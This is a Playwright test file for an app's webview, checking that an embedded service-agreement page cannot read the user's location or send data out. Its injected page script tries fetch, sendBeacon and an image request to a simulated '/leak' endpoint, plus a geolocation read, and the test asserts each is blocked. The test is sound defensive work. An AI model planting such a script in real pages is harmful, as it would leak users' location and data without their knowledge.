/**
 * What a document in the app's web page may do: it is text to read, so whatever its
 * scripts try, it reads no position and sends nothing anywhere.
 */
import { expect, giveConsent, pushNamed, routeNames, test } from './fixtures';

test.describe('a hostile document', () => {
  // What the browser says of each refusal (one pattern: a list of several reads as options).
  test.use({
    allowedConsoleErrors: [
      /violates the (following|document's) Content Security Policy|permissions policy/i,
    ],
  });

  test('can neither read the position nor send it elsewhere', async ({
    page,
    context,
    appConfig,
    sim,
  }) => {
    // The user allowed positioning for the weather, on every site.
    await context.grantPermissions(['geolocation']);
    await context.setGeolocation({ latitude: 30.2741, longitude: 120.1551 });
    const leak = `${sim.url}/leak`;
    const url = String(appConfig.agreementUrl);
    // The service's own answer for the document, with its headers, and a body that tries.
    await page.route(url, async (route) => {
      const served = await route.fetch();
      await route.fulfill({
        response: served,
        body: `<!doctype html><title>协议</title><h1>服务协议</h1>
<p id="position">…</p><p id="sent">…</p>
<script>
  const note = (id, text) => (document.getElementById(id).textContent = text);
  fetch(${JSON.stringify(`${leak}?fetch`)}).then(() => note('sent', 'sent'), () => note('sent', 'blocked'));
  navigator.sendBeacon(${JSON.stringify(`${leak}?beacon`)}, 'x');
  new Image().src = ${JSON.stringify(`${leak}?image`)};
  navigator.geolocation.getCurrentPosition(
    (p) => note('position', 'read ' + p.coords.latitude),
    (e) => note('position', 'refused ' + e.code),
  );
</script>`,
      });
    });

    await giveConsent(page);
    await page.goto('/');
    await expect.poll(() => routeNames(page)).toEqual(['weather_page']);
    await pushNamed(page, 'webview_page', { url, title: '服务协议' });
    const doc = page.frameLocator('iframe.web-frame-doc');
    await expect(doc.locator('h1')).toHaveText('服务协议');
    // A position request refused by the frame's policy, without any prompt (code 1).
    await expect(doc.locator('#position')).toHaveText('refused 1');
    await expect(doc.locator('#sent')).toHaveText('blocked');
    // Nothing reached the service: every attempt was stopped in the browser.
    expect(sim.requests().filter((r) => r.path === '/leak')).toEqual([]);
    const allow = (await page.locator('iframe.web-frame-doc').getAttribute('allow')) ?? '';
    expect(allow).toContain("geolocation 'none'");
    expect(allow).toContain("autoplay 'none'");
  });
});
